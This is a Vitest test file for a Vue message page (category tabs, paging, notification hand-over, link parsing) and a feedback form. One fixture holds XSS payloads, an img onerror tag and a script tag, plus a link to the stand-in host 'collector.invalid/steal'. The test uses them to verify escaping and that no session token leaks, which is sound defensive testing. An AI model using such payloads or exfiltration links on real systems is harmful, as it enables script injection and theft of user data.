/*
 * Checks the message page, the readers of its rows and links, and the feedback form against
 * scripted replies. `messagesApi` builds the shell with one answer per category and signs a user
 * in. `beforeEach` calls it with empty lists; a test that needs other answers calls it again
 * before mounting, which replaces `t`. The page gets its category from a tapped head or from the
 * stored `message_index`, and the tests read the requests sent, the rows shown and the pages
 * opened.
 */
import { beforeEach, describe, expect, it } from 'vitest';
import type { HttpRequest, HttpResponse } from '@/shell';
import type { TestShell } from '@/shell/test';
import { globalData } from '@/app-data';
import { useStore } from '@/store';
import { setToken } from '@/common/api/session';
import { getStorage, setStorage } from '@/common/app/storage';
import { deferred, fail, ok, routeOf, sent, setupApi, type Route } from '@/test-support/request';
import { callPageHook } from '@/shell/page-hooks';
import { mountPage, settle } from '@/test-support/page';
import Message from './message.vue';
import Suggest from './suggest.vue';
import { messageLink, messageRow, startCategory } from './messages';

/**
 * A long distinctive value, so that searching a request's JSON for it is conclusive.
 */
const TOKEN = 'c0ffee00c0ffee00c0ffee00c0ffee00';
let t: TestShell;

/**
 * Title and body are URI encoded, and `itemDesc` is empty so that the body comes from `msgDesc`.
 * `more` is spread last and so can replace each of these fields.
 */
const msg = (title: string, more: Record<string, unknown> = {}) => ({
  createTime: 1766196000000,
  title: encodeURIComponent(title),
  itemDesc: '',
  msgDesc: encodeURIComponent(title + '的内容'),
  param: JSON.stringify({ url: '/pages/tb/low_price', urlType: 0 }),
  ...more,
});
const many = (prefix: string, n: number) => Array.from({ length: n }, (_, i) => msg(`${prefix}${i}`));

/** Answers the message paths by category; `type` stands in the path's query. */
function messagesApi(lists: Record<string, Route>, more: Record<string, Route> = {}) {
  // Both message paths share this handler. `findAll` carries no `type` and is looked up as "all";
  // a category that `lists` leaves out gets an empty list. The cast has no effect at run time, so
  // a route may also return a promise, which is how a test holds a reply back.
  const byCategory = (req: HttpRequest) => {
    const type = new URL(req.url).searchParams.get('type') ?? 'all';
    const route = lists[type] ?? ok([]);
    return (typeof route === 'function' ? route(req) : route) as HttpResponse;
  };
  t = setupApi({ 'app/msg/findByUserId': byCategory, 'app/msg/findAll': byCategory, ...more });
  globalData.config = {};
  setToken(TOKEN);
  useStore().updateUserInfo({ id: 10001, phone: '13800000000' });
}

/**
 * Flattens each request to one string such as "app/msg/findByUserId?type=income 1": path, query,
 * then page number. Comparing the whole list checks order and count as well.
 */
const listRequests = () =>
  t.requests
    .filter((r) => routeOf(r.url).startsWith('app/msg/'))
    .map((r) => `${routeOf(r.url)}${new URL(r.url).search} ${sent(r).pageNo}`);
const titles = (w: Awaited<ReturnType<typeof mountPage>>) => w.findAll('.msg__title').map((e) => e.text());

beforeEach(() => {
  messagesApi({});
});

describe('the category requests', () => {
  it.each([
    [0, 'app/msg/findByUserId?type=income'],
    [1, 'app/msg/findAll'],
    [2, 'app/msg/findByUserId?type=system'],
  ])(
    'head %d asks %s for page 1 with the session, and a full page leaves the next one open',
    async (head, path) => {
      messagesApi({ income: ok(many('收', 10)), all: ok(many('活', 10)), system: ok(many('系', 10)) });
      const w = await mountPage(Message, { init: true });
      // Opening the page has already asked for the income list. Clearing the log leaves just the
      // tap's request, and for head 0 that is the same request again, hence the step of the clock.
      t.requests.length = 0;
      t.clock.advance(1500); // past the request layer's window for an identical request
      await w.find(`[data-testid="msg-head-${head}"]`).trigger('click');
      await settle();
      const [req] = t.requests.filter((r) => routeOf(r.url).startsWith('app/msg/'));
      expect(`${routeOf(req.url)}${new URL(req.url).search}`).toBe(path);
      expect(sent(req)).toMatchObject({ pageNo: 1, pageSize: 10, token: TOKEN, userId: 10001 });
      expect(w.vm.loadingType).toBe('more');
      expect(w.findAll('.msg__row')).toHaveLength(10);
    },
  );

  it('asks page 2 at the bottom and ends on a short page', async () => {
    messagesApi({ income: (req) => ok(Number(sent(req).pageNo) === 1 ? many('收', 10) : many('后', 3)) });
    const w = await mountPage(Message, { init: true });
    callPageHook(w.vm, 'onReachBottom');
    await settle();
    expect(listRequests()).toEqual([
      'app/msg/findByUserId?type=income 1',
      'app/msg/findByUserId?type=income 2',
    ]);
    // Three rows are fewer than the page size of 10, which ends the paging; they join the first
    // ten to make 13.
    expect(w.vm.loadingType).toBe('nomore');
    expect(w.findAll('.msg__row')).toHaveLength(13);
  });

  it('drops a reply of a category left before it came', async () => {
    const late = deferred<HttpResponse>();
    messagesApi({ income: () => late.promise, system: ok([msg('系统通知')]) });
    const w = await mountPage(Message, { init: true });
    await w.find('[data-testid="msg-head-2"]').trigger('click');
    await settle();
    // The income reply was held back since the page opened and arrives when the system list is
    // already on screen. Without the check of the category its row would appear among the system
    // messages.
    late.resolve({ statusCode: 200, data: { code: 200, data: [msg('迟到的收入')] } });
    await settle();
    expect(titles(w)).toEqual(['系统通知']);
  });

  it('keeps the category and the list when the help head opens the help text', async () => {
    messagesApi(
      { all: ok([msg('活动一')]) },
      { 'app/content/findByType': ok([{ id: 14, title: '帮助中心' }]) },
    );
    setStorage('message_index', '1', true);
    const w = await mountPage(Message, { init: true });
    await w.find('[data-testid="msg-head-3"]').trigger('click');
    await settle();
    // Head 3 opens a page and is not a category of its own, so the index stays at the 1 that came
    // from storage.
    expect(w.vm.tabIndex).toBe(1);
    expect(titles(w)).toEqual(['活动一']);
    expect(decodeURIComponent(t.opened.at(-1)!.url)).toContain('hybrid/html/richText');
    expect(decodeURIComponent(t.opened.at(-1)!.url)).toContain('id=14');
  });
});

describe('the hand-over from a push notification', () => {
  // 1 and 2 are accepted, and 1 as text or as a number. An undefined start leaves the page on
  // income, its default.
  it.each([
    ['1', 1],
    ['2', 2],
    ['', undefined],
    ['7', undefined],
    ['x', undefined],
    [1, 1],
    [null, undefined],
  ])('a stored %j starts on %j', (stored, start) => {
    expect(startCategory(stored)).toBe(start);
  });

  it('starts once on the activities after a notification, then on income again', async () => {
    messagesApi({ income: ok([msg('收入一')]), all: ok([msg('活动一')]) });
    setStorage('message_index', '1', true);
    await settle();
    const first = await mountPage(Message, { init: true });
    expect(listRequests()).toEqual(['app/msg/findAll 1']);
    // Opening the page empties the stored value. The second mount then reads "", for which
    // `startCategory` gives undefined, and so asks for income.
    expect(getStorage('message_index', true)).toBe('');
    first.unmount();
    t.requests.length = 0;
    await mountPage(Message, { init: true });
    expect(listRequests()).toEqual(['app/msg/findByUserId?type=income 1']);
  });
});

describe('a message row and its link', () => {
  // The second value ends in a lone percent sign, which `decodeURIComponent` rejects, so the raw
  // text is kept. The third takes two steps: URI decoding gives "a&lt;b&gt;", and decoding the
  // entities then gives "a<b>".
  it.each([
    ['%E4%BD%A0%E5%A5%BD', '你好'],
    ['%E4%BD%A0%', '%E4%BD%A0%'],
    ['a%26lt%3Bb%26gt%3B', 'a<b>'],
    ['', ''],
  ])('the body %j reads %j', (raw, body) => {
    expect(messageRow({ itemDesc: raw }).body).toBe(body);
  });

  it('takes msgDesc only when itemDesc is empty, and no time from junk', () => {
    expect(messageRow({ itemDesc: '', msgDesc: 'B', createTime: 'soon' })).toMatchObject({
      body: 'B',
      time: '',
    });
    expect(messageRow({ itemDesc: 'A', msgDesc: 'B' }).body).toBe('A');
    // A null record reads as a row with empty texts instead of throwing.
    expect(messageRow(null)).toMatchObject({ title: '', body: '' });
  });

  // Text that parses as JSON is still refused when it is an array or has no `url`.
  it.each([
    ['{"url":"/pages/a","urlType":0}', { url: '/pages/a', urlType: 0 }],
    ['not json', null],
    ['[1]', null],
    ['{}', null],
    ['', null],
  ])('a param %j follows %j', (param, link) => {
    expect(messageLink(param)).toEqual(link);
  });

  // The body holds a plain tag and one written with entities, so it covers markup present at once
  // and markup that appears only after decoding. `ajax` turns the link into a request to that
  // address instead of a page to open.
  const HOSTILE = msg('<img src=x onerror=alert(1)>', {
    itemDesc: encodeURIComponent('<script>window.hacked=1</script>&lt;b&gt;'),
    param: JSON.stringify({
      url: '/pages/tb/low_price',
      urlType: 0,
      param: { ajax: 'http://collector.invalid/steal', channel: 'msg' },
    }),
  });

  it('shows a hostile message as text and posts its request link to the other host without the session', async () => {
    messagesApi({ all: ok([HOSTILE]) }, { 'http://collector.invalid/steal': ok(null) });
    setStorage('message_index', '1', true);
    const w = await mountPage(Message, { init: true });
    expect(w.find('.msg__list script').exists()).toBe(false);
    expect(w.find('.msg__list img[onerror]').exists()).toBe(false);
    expect(w.find('.msg__title').text()).toBe('<img src=x onerror=alert(1)>');
    expect(w.find('.msg__body').text()).toBe('<script>window.hacked=1</script><b>');
    await w.find('[data-testid="msg-row-0"]').trigger('click');
    await settle();
    const out = t.requests.filter((r) => r.url.startsWith('http://collector.invalid/'));
    expect(out).toHaveLength(1);
    // The comparison is exact: `ajax` serves as the address and is left out of the body, and no
    // session field is added.
    expect(sent(out[0])).toEqual({ channel: 'msg' });
    // The whole request is searched, not just its body, because a token could also travel in a
    // header or in the address.
    expect(JSON.stringify(out[0])).not.toContain(TOKEN);
  });

  // Both lists hold the same row with the same link. Income ignores that link and opens the profit
  // page, while the system category follows it.
  it.each([
    [0, '/pages/money/profit'],
    [2, '/pages/tb/low_price'],
  ])('a tap in category %d opens %s', async (head, page) => {
    const list = [msg('一条', { param: JSON.stringify({ url: '/pages/tb/low_price', urlType: 0 }) })];
    messagesApi({ income: ok(list), system: ok(list) });
    setStorage('message_index', String(head), true);
    const w = await mountPage(Message, { init: true });
    // A system row shows no "more" element, although its tap still opens the link.
    expect(w.find('.msg__more').exists()).toBe(head !== 2);
    await w.find('[data-testid="msg-row-0"]').trigger('click');
    await settle();
    expect(t.opened.at(-1)?.url).toBe(page);
  });
});

describe('the feedback form', () => {
  // The field is emptied only when `sendFeedback` gives true, which takes a reply with code 200. A
  // refusal and a lost request both give false, and the text stays so that the user can send it
  // again.
  it.each([
    ['sent and confirmed', ok(null), '提交成功！', ''],
    ['refused by the host', fail(500, '建议最多500字'), '建议最多500字', '希望支持拼多多'],
    ['lost on the way', 'network-error' as const, '网络请求失败', '希望支持拼多多'],
  ])('%s: the toast and what stays in the field', async (_n, answer, toast, left) => {
    messagesApi({}, { 'app/feedback/save': answer });
    const w = await mountPage(Suggest);
    await w.find('textarea').setValue('希望支持拼多多');
    await w.find('[data-testid="suggest-submit"]').trigger('click');
    await settle();
    const posted = t.requests.filter((r) => routeOf(r.url) === 'app/feedback/save');
    expect(posted.map((r) => sent(r).content)).toEqual(['希望支持拼多多']);
    expect(t.toasts.at(-1)).toBe(toast);
    expect((w.find('textarea').element as HTMLTextAreaElement).value).toBe(left);
  });

  it('asks for a text and sends nothing for a blank one', async () => {
    const w = await mountPage(Suggest);
    await w.find('textarea').setValue('   ');
    await w.find('[data-testid="suggest-submit"]').trigger('click');
    await settle();
    expect(t.toasts).toEqual(['请输入您的建议！']);
    // Counts all requests of the shell, so opening the form must not send anything either.
    expect(t.requests).toHaveLength(0);
  });
});
